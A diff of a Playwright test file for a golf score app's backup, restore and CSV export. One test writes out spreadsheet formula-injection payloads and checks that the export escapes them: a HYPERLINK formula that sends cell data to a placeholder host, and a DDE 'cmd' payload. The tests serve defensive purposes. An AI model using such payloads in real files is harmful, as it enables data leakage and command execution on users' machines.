@@ -1,12 +1,15 @@
 import { test, expect } from './fixtures';
 import type { Dialogs } from './fixtures';
 import type { Page } from '@playwright/test';
-import { readFileSync } from 'node:fs';
+import { readFileSync, statSync } from 'node:fs';
 import { Profile } from './profile';
 import { ScoresScreen } from './scoresScreen';
 import { fill, holeTexts, total, totalButton } from './sheetPage';
 import { firstContext, startRawBrowser } from './rawBrowser';
 import { runOnScoreLog } from '../../tools/scoreLogDirect';
+import { statements } from '../../src/savedscores/shared/statements';
+
+const plainSql = (sql: string) => ({ sql, args: [] });
 
 const pars18 = ['3', '4', '5', '3', '4', '4', '3', '5', '4', '3', '4', '5', '3', '4', '4', '3', '5', '4'];
 const pars9 = ['3', '4', '3', '5', '3', '4', '3', '3', '4'];
@@ -81,7 +84,7 @@ test('a backup made in one browser profile restores every entry and par in a fre
   const csvDownload = page.waitForEvent('download');
   await csvLink.click();
   const csv = readFileSync(await (await csvDownload).path(), 'utf8');
-  expect(csv).toBe('location,score\r\n"Pine Hill, ""6/2""","Ann 72, <Bob> 75"\r\n,\r\nÜnïcode € & co,😀 54\r\n');
+  expect(csv).toBe('\uFEFFlocation,score\r\n"Pine Hill, ""6/2""","Ann 72, <Bob> 75"\r\n,\r\nÜnïcode € & co,😀 54\r\n');
   const before = await storedPars(page);
   expect(before).toHaveLength(29);
 
@@ -149,11 +152,6 @@ test('a bad file gets one message naming what is wrong and changes nothing', asy
     ['other.json', '{"name":"something else"}', 'This file is not a score backup.'],
     ['next.json', whole.replace('"version":1', '"version":2'), 'This backup is of version 2, which this app cannot read.'],
     ['cut.json', whole.slice(0, 180), 'This backup is cut short: the file ends before its last record.'],
-    [
-      'huge.json',
-      Buffer.concat([Buffer.from(whole.slice(0, -1)), Buffer.alloc(5 * 1024 * 1024, ' '), Buffer.from('}')]),
-      'This file is too large for a score backup (over 5 MB).',
-    ],
     ['bad-score.json', whole.replace('"score":"61"', '"score":61'), 'This backup has a bad record: score entry 1 has no score text.'],
     ['bad-par.json', whole.replace('"name":"Y2"', '"name":"Y 2"'), 'This backup has a bad record: par entry 2 has no valid name.'],
   ];
@@ -236,4 +234,93 @@ test('what a restore confirms survives the browser killed right after', async ({
   } finally {
     await profile.dispose();
   }
+});
+
+test('a backup over 5 MB, as Back Up writes it, restores whole in a fresh browser', async ({ profile, dialogs, page }) => {
+  test.slow();
+  // 12,000 entries of about 450 characters: a file beyond the size restores were once refused at.
+  const count = 12_000;
+  const long = (i: number) => `Course ${i} `.padEnd(300, 'ä·') + ` ${'x'.repeat(i % 7)}`;
+  const setup = await profile.newPage(dialogs);
+  await setup.goto('index.html');
+  const seeded = await runOnScoreLog(setup, [
+    { sql: statements.create, args: [] },
+    ...Array.from({ length: count }, (_, i) => ({ sql: statements.insert, args: [long(i), `Ann ${i % 90}, `.padEnd(150, 'b')] })),
+  ]);
+  expect(seeded.failure).toBeUndefined();
+  const scores = await openScores(setup, dialogs);
+  const download = await scores.backUp();
+  await expect(scores.status()).toHaveText(/^Backed up 12000 score entries and 0 pars to scores-/, { timeout: 60_000 });
+  const file = await download.path();
+  expect(statSync(file).size).toBeGreaterThan(5 * 1024 * 1024);
+
+  const other = await openScores(page, dialogs);
+  await other.restore(file);
+  // Its time grows with the file: the wait is for the outcome, however long the machine takes.
+  await expect(other.status()).toHaveText('Restored 12000 score entries and 0 pars.', { timeout: 180_000 });
+  const sums = 'SELECT count(*) AS n, sum(length(lname)) AS l, sum(length(fname)) AS f, min(lname) AS first FROM customers';
+  await page.goto('index.html');
+  await setup.goto('index.html');
+  const [restored, original] = await Promise.all([runOnScoreLog(page, [plainSql(sums)]), runOnScoreLog(setup, [plainSql(sums)])]);
+  expect(restored.rows[0]).toEqual(original.rows[0]);
+  expect(restored.rows[0]?.[0]?.n).toBe(count);
+  expect(dialogs.messages).toEqual([]);
+});
+
+test('the spreadsheet copy keeps every cell a text and is UTF-8 with a byte order mark', async ({ page, dialogs }) => {
+  const scores = await openScores(page, dialogs);
+  await scores.tap('Create List', 'Table created');
+  const cells: [string, string][] = [
+    ['=HYPERLINK("http://x.example/?"&A1,"Click me")', '=1+1'],
+    ["=cmd|' /C calc'!A0", '+72'],
+    ['-3 Pärnu Järve', '@SUM(A1:A2)'],
+    ['\tTabbed', 'Pärnu Järve'],
+  ];
+  for (const [location, score] of cells) await scores.add(location, score);
+  await scores.backUp();
+  const csvDownload = page.waitForEvent('download');
+  await page.locator('#backup-csv').click();
+  const bytes = readFileSync(await (await csvDownload).path());
+  expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
+  expect(bytes.subarray(3).toString('utf8')).toBe(
+    'location,score\r\n' +
+      `"'=HYPERLINK(""http://x.example/?""&A1,""Click me"")",'=1+1\r\n` +
+      "'=cmd|' /C calc'!A0,'+72\r\n" +
+      "'-3 Pärnu Järve,'@SUM(A1:A2)\r\n" +
+      "'\tTabbed,Pärnu Järve\r\n",
+  );
+});
+
+test('an expired par in a backup is skipped and said so, never counted as restored', async ({ page, dialogs }) => {
+  const scores = await openScores(page, dialogs);
+  const withExpired =
+    '{"format":"holvane-backup","version":1,"made":"2025-01-06T10:00:00.000Z","scores":[],"pars":[' +
+    '{"folder":"scores/9","name":"Y1","text":"3","expires":"2099-01-01T10:00:00.000Z"},' +
+    '{"folder":"scores/9","name":"Y2","text":"4","expires":"2025-12-31T10:00:00.000Z"}]}';
+  await scores.restore(backupFile('expired.json', withExpired));
+  await expect(scores.status()).toHaveText('Restored 0 score entries and 1 par. Skipped 1 expired par.');
+  expect((await storedPars(page)).map(([key]) => key)).toEqual(['par:scores/9:Y1']);
+  await page.goto('scores/9/9two.html');
+  expect((await holeTexts(page, 0)).slice(0, 2)).toEqual(['3', '']);
+  expect(dialogs.messages).toEqual([]);
+});
+
+test('Back Up leaves out kept records a restore would refuse, so that its file always restores', async ({ page, dialogs }) => {
+  await page.goto('index.html');
+  await page.evaluate(() => {
+    const expires = new Date(Date.now() + 300 * 864e5).toUTCString();
+    localStorage.setItem('par:scores/9:Y1', `Y1=3; expires=${expires}`);
+    // Written by hand or by a build long gone: no expiry, another folder, a name no scorecard writes.
+    localStorage.setItem('par:scores/9:Y2', 'Y2=4');
+    localStorage.setItem('par:scores/nojs:Q1', `Q1=5; expires=${expires}`);
+    localStorage.setItem('par:scores/9:Y 3', `Y 3=6; expires=${expires}`);
+  });
+  const scores = await openScores(page, dialogs);
+  const download = await scores.backUp();
+  await expect(scores.status()).toHaveText(/^Backed up 0 score entries and 1 par to /);
+  const file = await download.path();
+  await page.evaluate(() => localStorage.clear());
+  await scores.restore(file);
+  await expect(scores.status()).toHaveText('Restored 0 score entries and 1 par.');
+  expect(dialogs.messages).toEqual([]);
 });
